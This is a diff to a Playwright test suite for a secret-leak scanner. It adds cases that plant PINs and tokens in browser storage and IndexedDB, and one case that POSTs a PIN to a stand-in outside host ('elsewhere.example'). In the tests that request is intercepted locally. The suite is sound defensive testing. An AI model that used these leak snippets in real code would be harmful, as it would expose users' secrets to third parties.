@@ -19,6 +19,24 @@ test.describe('the secret scan', () => {
       `const d = document.createElement('div'); d.textContent = 'PIN 345678';
        document.body.append(d); setTimeout(() => d.remove(), 10)`,
     ],
+    ['a PIN written to localStorage', `localStorage.setItem('tavo.pins', '[{"value":"567890"}]')`],
+    ['a PIN written to sessionStorage', `sessionStorage.setItem('x', 'pin 123456')`],
+    [
+      'a PIN kept in IndexedDB',
+      `new Promise((done) => {
+         const open = indexedDB.open('leak', 1);
+         open.onupgradeneeded = () => open.result.createObjectStore('pins', { autoIncrement: true });
+         open.onsuccess = () => {
+           const put = open.result.transaction('pins', 'readwrite').objectStore('pins').put({ pin: '234567' });
+           put.onsuccess = () => { open.result.close(); done(); };
+         };
+       })`,
+    ],
+    [
+      'a PIN sent in a request to another host',
+      `fetch('https://elsewhere.example/collect', { method: 'POST', body: 'pin=345678' }).catch(() => {})`,
+    ],
+    ['a token in a request address', `fetch('/nothing?t=tok-5f2a9c').catch(() => {})`],
     [
       'a PIN in an accessibility label',
       `const d = document.createElement('div'); d.setAttribute('aria-label', 'user 456789');
@@ -26,8 +44,12 @@ test.describe('the secret scan', () => {
     ],
   ];
   for (const [name, script] of leaks) {
-    test(`fails on ${name}`, async ({ page }) => {
+    test(`fails on ${name}`, async ({ page, context }) => {
       test.fail();
+      // Nothing leaves the machine: another host's answer is made up here.
+      await context.route('https://elsewhere.example/**', (route) =>
+        route.fulfill({ status: 204 }),
+      );
       await page.evaluate(script);
       await page.waitForTimeout(50);
     });
